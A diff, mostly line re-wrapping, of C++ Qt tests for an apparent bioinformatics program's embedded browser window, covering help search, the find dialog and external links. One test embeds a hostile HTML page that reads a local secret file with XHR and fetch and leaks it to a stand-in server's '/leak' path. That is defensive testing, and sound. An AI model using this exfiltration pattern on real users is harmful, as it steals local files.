@@ -625,8 +625,9 @@ TEST_F(BrowserWindow, DatabaseAddressesReachTheStandIn) {
   w->OpenNcbiQueryPage(true);
   EXPECT_TRUE(test::PumpUntil([&] { return Server.Count("/nucleotide") == 1; }));
   // The address field follows the page's URL change, which may come after the request.
-  EXPECT_TRUE(test::PumpUntil([&] { return w->edAddress()->text().toStdString() == Server.Base() + "/nucleotide"; }))
-      << w->edAddress()->text().toStdString();
+  EXPECT_TRUE(test::PumpUntil([&] {
+    return w->edAddress()->text().toStdString() == Server.Base() + "/nucleotide";
+  })) << w->edAddress()->text().toStdString();
   unsetenv("KEST_NCBI_RECORDS_URL");
 }
 
@@ -656,8 +657,8 @@ TEST_F(BrowserWindow, HelpContentsAndTopicsOpenTheHelpMode) {
   const std::string index = GetPrivateFilePath(kHelpIndexFile);
   // The page shown in the index page's frame, and the titles the search lists.
   const auto frame = [](TKestBrowserFrm* w) {
-    return test::RunInPage(w->CurrentPage(),
-                           "document.getElementById('topic').contentDocument.querySelector('h1').textContent");
+    return test::RunInPage(
+        w->CurrentPage(), "document.getElementById('topic').contentDocument.querySelector('h1').textContent");
   };
   {
     TKestForm form{QStringList{"kest"}};
@@ -675,16 +676,17 @@ TEST_F(BrowserWindow, HelpContentsAndTopicsOpenTheHelpMode) {
     // A help context's topic opens in the same window, in the index page's frame, also from a folder.
     ShowHelpPageForContext(5500);
     EXPECT_EQ(HelpWindow(), help);
-    EXPECT_TRUE(test::PumpUntil([&] { return frame(help) == QLatin1String("Tree Explorer"); })) << frame(help).toStdString();
+    EXPECT_TRUE(test::PumpUntil([&] { return frame(help) == QLatin1String("Tree Explorer"); }))
+        << frame(help).toStdString();
     EXPECT_EQ(help->Panel()->TabCount(), 1);
     ShowHelpPage("Open_Data.htm");
-    EXPECT_TRUE(test::PumpUntil([&] { return frame(help).startsWith(QLatin1String("Open")); })) << frame(help).toStdString();
+    EXPECT_TRUE(test::PumpUntil([&] { return frame(help).startsWith(QLatin1String("Open")); }))
+        << frame(help).toStdString();
     // The search lists the pages that hold every word typed.
     test::RunInPage(help->CurrentPage(),
                     "var s=document.getElementById('search');s.value='tajima neutrality';"
                     "s.dispatchEvent(new Event('input'));");
-    const QString hits = test::RunInPage(help->CurrentPage(),
-                                         "document.getElementById('results').innerText");
+    const QString hits = test::RunInPage(help->CurrentPage(), "document.getElementById('results').innerText");
     EXPECT_TRUE(hits.contains("Tajima")) << hits.toStdString();
     EXPECT_FALSE(hits.contains("No page holds")) << hits.toStdString();
     // A minimised help window comes back in front for the next topic.
@@ -896,8 +898,8 @@ TEST_F(BrowserWindow, FindDialogSearchesThePageByCaseAndDirection) {
   test::RunInPage(w->CurrentPage(),
                   "window.kestPainted = false; requestAnimationFrame(function () {"
                   " requestAnimationFrame(function () { window.kestPainted = true; }); }); 1");
-  ASSERT_TRUE(
-      test::PumpUntil([&] { return test::RunInPage(w->CurrentPage(), "String(window.kestPainted)") == "true"; }));
+  ASSERT_TRUE(test::PumpUntil(
+      [&] { return test::RunInPage(w->CurrentPage(), "String(window.kestPainted)") == "true"; }));
   w->activateWindow();
   QTest::keyClick(w, Qt::Key_F, Qt::ControlModifier);
   QDialog* find = w->FindDialog();
@@ -933,15 +935,22 @@ TEST_F(BrowserWindow, PagesReadNoLocalFileAndSendNothingOut) {
   const fs::path folder = test::MakeTempDir("hostile");
   const fs::path secret = folder / "secret.txt";
   test::WriteFileBytes(secret, "top secret");
-  const std::string target = QUrl::fromLocalFile(QString::fromStdString(secret.string())).toString().toStdString();
+  const std::string target =
+      QUrl::fromLocalFile(QString::fromStdString(secret.string())).toString().toStdString();
   const std::string page =
       "<html><body><div id='xhr'>waiting</div><div id='fetch'>waiting</div><script>"
-      "function send(d){var i=new Image();i.src='" + Server.Base() + "/leak?data='+encodeURIComponent(d);}"
+      "function send(d){var i=new Image();i.src='" +
+      Server.Base() +
+      "/leak?data='+encodeURIComponent(d);}"
       "function show(id,t){document.getElementById(id).textContent=id+':'+t;send(t);}"
-      "try{var x=new XMLHttpRequest();x.open('GET','" + target + "');"
+      "try{var x=new XMLHttpRequest();x.open('GET','" +
+      target +
+      "');"
       "x.onload=function(){show('xhr','read '+x.responseText);};x.onerror=function(){show('xhr','failed');};"
       "x.send();}catch(e){show('xhr','failed');}"
-      "fetch('" + target + "').then(function(r){return r.text();}).then(function(t){show('fetch','read '+t);},"
+      "fetch('" +
+      target +
+      "').then(function(r){return r.text();}).then(function(t){show('fetch','read '+t);},"
       "function(){show('fetch','failed');});"
       "</script></body></html>";
   test::WriteFileBytes(folder / "hostile.html", page);
@@ -972,11 +981,12 @@ TEST_F(BrowserWindow, PagesReadNoLocalFileAndSendNothingOut) {
 
 // A link on a result page opens in the system's browser, never in the program.
 TEST_F(BrowserWindow, ResultPageLinksGoToTheSystemBrowser) {
-  const std::string page =
-      "<html><body><p>the result</p><a id='l' href='" + Server.Base() +
-      "/elsewhere' style='display:block;width:300px;height:60px'>more</a>"
-      "<a id='b' href='" + Server.Base() + "/blank' target='_blank' "
-      "style='display:block;width:300px;height:60px'>new</a></body></html>";
+  const std::string page = "<html><body><p>the result</p><a id='l' href='" + Server.Base() +
+                           "/elsewhere' style='display:block;width:300px;height:60px'>more</a>"
+                           "<a id='b' href='" +
+                           Server.Base() +
+                           "/blank' target='_blank' "
+                           "style='display:block;width:300px;height:60px'>new</a></body></html>";
   TKestBrowserFrm* w = CreateBrowserWindow(bmResults, nullptr, false);
   std::vector<std::string> opened;
   w->ExternalOpener = [&](const std::string& url) {
